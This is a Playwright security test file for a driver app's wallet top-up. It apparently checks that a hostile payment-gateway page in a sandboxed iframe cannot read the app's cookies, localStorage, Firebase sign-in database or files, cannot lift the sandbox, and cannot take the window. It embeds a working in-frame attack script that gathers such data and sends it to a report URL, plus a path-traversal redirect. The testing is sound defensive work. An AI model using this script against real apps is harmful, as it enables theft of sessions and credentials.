// A gateway gone bad: the back end serves hostile pages in place of the gateway's while a signed-in
// driver tops up the wallet. Each page tries what an attacker in the payment frame would (read the
// app's page, its sign-in database, its files, its cookies; lift its sandbox; take the window; load
// the app inside the frame) and reports what it got to the back end: nothing is read, the app stays
// on its own page.
import type { Frame, Page } from '@playwright/test';
import { receivedRequests, setFault } from '../backend/testing.ts';
import { openDrawerRow, signInRegistered } from './support/account';
import { backendUrl, expect, test } from './support/app';
import { confirmTopUp } from './support/pay_tab';

test.use({ clockAt: '2026-12-10T12:00:00-03:00' });

const REPORT_PATH = '/hostile/report';

/** The attacks, run in the frame; each gives what it read, or "refused: <error>". */
function attackScript(app: string, report: string): string {
  return `(async () => {
  const out = {};
  const attempt = async (name, fn) => {
    try {
      const value = await fn();
      out[name] = value === undefined ? 'done' : String(value);
    } catch (e) {
      out[name] = 'refused: ' + (e && e.name);
    }
  };
  await attempt('parentDom', () => parent.document.body.innerHTML.slice(0, 500));
  await attempt('topTitle', () => top.document.title);
  await attempt('cookies', () => document.cookie);
  await attempt('localStorage', () => JSON.stringify(Object.entries(localStorage)));
  await attempt('parentLocalStorage', () => JSON.stringify(Object.entries(parent.localStorage)));
  await attempt('firebaseLocalStorageDb', () => new Promise((resolve, reject) => {
    const open = indexedDB.open('firebaseLocalStorageDb');
    open.onerror = () => reject(open.error);
    open.onsuccess = () => {
      const db = open.result;
      const stores = [...db.objectStoreNames];
      if (stores.length === 0) return resolve('no stores');
      const all = db.transaction(stores[0], 'readonly').objectStore(stores[0]).getAll();
      all.onsuccess = () => resolve(JSON.stringify(all.result));
      all.onerror = () => reject(all.error);
    };
  }));
  await attempt('parentIndexedDb', async () => JSON.stringify(await parent.indexedDB.databases()));
  await attempt('opfs', async () => {
    const names = [];
    for await (const [name] of (await navigator.storage.getDirectory()).entries()) names.push(name);
    return names.join(',') || 'no files';
  });
  await attempt('removeSandbox', () => {
    const frame = parent.document.querySelector('iframe');
    frame.removeAttribute('sandbox');
    frame.src = frame.src;
  });
  await attempt('popup', () => { if (!window.open(${JSON.stringify(`${app}/?popup`)})) throw new Error('none'); });
  await attempt('navigateTop', () => { top.location.href = ${JSON.stringify(`${app}/?taken`)}; });
  await fetch(${JSON.stringify(report)} + '?' + new URLSearchParams({ read: JSON.stringify(out) }), { mode: 'no-cors' });
})();`;
}

const page_ = (script: string) =>
  `<!doctype html><html><head><meta charset="utf-8"><title>Webpay</title></head><body><p>Pagando…</p><script>${script}</script></body></html>`;

/** Serves `html` for every gateway page of the top-up. */
const serveGateway = (html: string) =>
  setFault(backendUrl(), {
    method: 'GET',
    path: '/api/webpay/*',
    contentType: 'text/html; charset=utf-8',
    body: html,
  });

/** From Home: a top-up of 1.500, confirmed, on the (hostile) gateway's page. */
async function openGatewayOfTopUp(page: Page): Promise<void> {
  await openDrawerRow(page, 'Mis Medios de Pago');
  await confirmTopUp(page);
  await expect(page.getByRole('heading', { name: 'Webpay' })).toBeVisible();
}

const reports = async () =>
  (await receivedRequests(backendUrl()))
    .filter((r) => r.path === REPORT_PATH)
    .map((r) => JSON.parse(new URLSearchParams(r.query).get('read') ?? '{}') as { [attack: string]: string });

const childFrame = (page: Page): Frame | undefined => page.frames().find((f) => f !== page.mainFrame());

/** The app is where it was: its own address, the payment screen, the frame still sandboxed, no popup. */
async function expectAppUntouched(page: Page, address: string): Promise<void> {
  expect(page.url()).toBe(address);
  await expect(page.getByRole('heading', { name: 'Webpay' })).toBeVisible();
  await expect(page.locator('iframe')).toHaveAttribute('sandbox', 'allow-scripts allow-forms');
  expect(page.context().pages()).toHaveLength(1);
}

test('a hostile gateway page reads nothing of the app and cannot lift its sandbox or take the window', async ({
  page,
}) => {
  await signInRegistered(page);
  const origin = new URL(page.url()).origin;
  // What there is to steal: the sign-in database and the cache's files of the app's origin.
  expect(await page.evaluate(async () => (await indexedDB.databases()).map((d) => d.name))).toContain(
    'firebaseLocalStorageDb',
  );
  const files = await page.evaluate(async () => {
    const root = (await navigator.storage.getDirectory()) as unknown as AsyncIterable<[string, unknown]>;
    const names: string[] = [];
    for await (const [name] of root) names.push(name);
    return names;
  });
  expect(files.length).toBeGreaterThan(0);

  await serveGateway(page_(attackScript(origin, `${new URL(backendUrl()).origin}${REPORT_PATH}`)));
  await openGatewayOfTopUp(page);
  const address = page.url();

  await expect.poll(reports).toHaveLength(1);
  const [read] = await reports();
  expect(Object.keys(read!).sort()).toEqual(
    [
      'cookies',
      'firebaseLocalStorageDb',
      'localStorage',
      'navigateTop',
      'opfs',
      'parentDom',
      'parentIndexedDb',
      'parentLocalStorage',
      'popup',
      'removeSandbox',
      'topTitle',
    ].sort(),
  );
  for (const [attack, result] of Object.entries(read!)) expect(result, attack).toMatch(/^refused: /);
  await expectAppUntouched(page, address);
});

test.describe('a redirect out of the gateway', () => {
  const targets: [string, (app: string) => string][] = [
    ['to the app', (app) => `${app}/`],
    ['to a path climbing out of the end page', (app) => `${app}/web_view_end.html/../../../../x`],
    ['to a hostile page of the app’s origin, through its proxy', (app) => `${app}/api/hostile/page`],
  ];
  for (const [name, target] of targets) {
    test(name, async ({ page }) => {
      await signInRegistered(page);
      const origin = new URL(page.url()).origin;
      const report = `${new URL(backendUrl()).origin}${REPORT_PATH}`;
      // Through the app's proxy the back end would serve the attack on the app's own origin.
      await setFault(backendUrl(), {
        method: 'GET',
        path: '/api/hostile/page',
        contentType: 'text/html; charset=utf-8',
        body: page_(attackScript(origin, report)),
      });
      await serveGateway(page_(`location.href = ${JSON.stringify(target(origin))};`));
      await openGatewayOfTopUp(page);
      const address = page.url();
      // The servers refuse to be framed: the frame shows the browser's error page, not the app.
      await expect.poll(() => childFrame(page)?.url()).toMatch(/^chrome-error:/);
      await expectAppUntouched(page, address);
      await expect(page.locator('iframe')).toBeVisible();
      for (const read of await reports()) {
        for (const [attack, result] of Object.entries(read)) expect(result, attack).toMatch(/^refused: /);
      }
    });
  }
});
